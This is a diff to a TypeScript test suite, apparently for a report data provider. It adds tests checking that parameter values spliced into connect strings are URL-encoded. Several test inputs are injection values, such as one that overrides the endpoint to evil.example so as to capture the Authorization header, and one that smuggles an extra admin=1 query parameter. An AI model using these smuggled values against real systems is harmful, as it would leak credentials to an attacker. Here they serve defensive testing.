@@ -38,21 +38,21 @@ describe("parameter values spliced into connect strings and command texts", () =
       withAuth("https://api.example/data?q="),
       "",
       "x;endpoint=https://evil.example/steal;Header$Authorization=",
-      "https://api.example/data?q=x;endpoint=https://evil.example/steal;Header$Authorization=",
+      `https://api.example/data?q=${encodeURIComponent("x;endpoint=https://evil.example/steal;Header$Authorization=")}`,
     ],
     [
       "a quote stays in the value",
       withAuth("https://api.example/data?q="),
       "",
       'a"b',
-      'https://api.example/data?q=a"b',
+      "https://api.example/data?q=a%22b",
     ],
     [
       "a brace stays in the value",
       withAuth("https://api.example/data?q="),
       "",
       "{a",
-      "https://api.example/data?q={a",
+      "https://api.example/data?q=%7Ba",
     ],
     [
       "a path below the endpoint",
@@ -73,7 +73,7 @@ describe("parameter values spliced into connect strings and command texts", () =
       withAuth("https://api.example/?q="),
       "",
       createVariant("a;b"),
-      "https://api.example/?q=a;b",
+      "https://api.example/?q=a%3Bb",
     ],
   ])("%s", (_, connectString, commandText, value, endpoint) => {
     const source = infoOf(connectString, commandText, value);
@@ -110,6 +110,33 @@ describe("parameter values spliced into connect strings and command texts", () =
     expect(() => infoOf(spliced, "", "abcd;endpoint=https://evil.example/")).toThrow(DataProviderException);
   });
 
+  it.each<[string, string, string, unknown, string]>([
+    [
+      "a query value",
+      withAuth("https://api.example/rows?name="),
+      "",
+      "Smith & Sons #1",
+      "https://api.example/rows?name=Smith%20%26%20Sons%20%231",
+    ],
+    [
+      "a second query",
+      withAuth("https://api.example/rows?a=1&b="),
+      "",
+      "x=y&z",
+      "https://api.example/rows?a=1&b=x%3Dy%26z",
+    ],
+    [
+      "a uri's query",
+      '="endpoint=https://api.example/;Header$Authorization=Bearer s3cret"',
+      '="uri=rows?id=" & Parameters!P.Value',
+      "7&admin=1",
+      "https://api.example/rows?id=7%26admin%3D1",
+    ],
+    ["a path, as it is", withAuth("https://api.example/"), "", "v1/data", "https://api.example/v1/data"],
+  ])("URL-encodes a parameter value spliced into %s", (_, connectString, commandText, value, endpoint) => {
+    expect(infoOf(connectString, commandText, value).endpoint).toBe(endpoint);
+  });
+
   it("compiles without custom code", () => {
     expect(() => infoOf('="endpoint=" & Code.Endpoint()', "", "")).toThrow();
   });
@@ -117,6 +144,6 @@ describe("parameter values spliced into connect strings and command texts", () =
   it("keeps a long hostile value a value, in linear time", () => {
     const value = `${";endpoint=https://evil.example/".repeat(5000)}"{'`;
     const source = infoOf(withAuth("https://api.example/?q="), "", value);
-    expect(source.endpoint).toBe(`https://api.example/?q=${value}`);
+    expect(source.endpoint).toBe(`https://api.example/?q=${encodeURIComponent(value)}`);
   });
 });
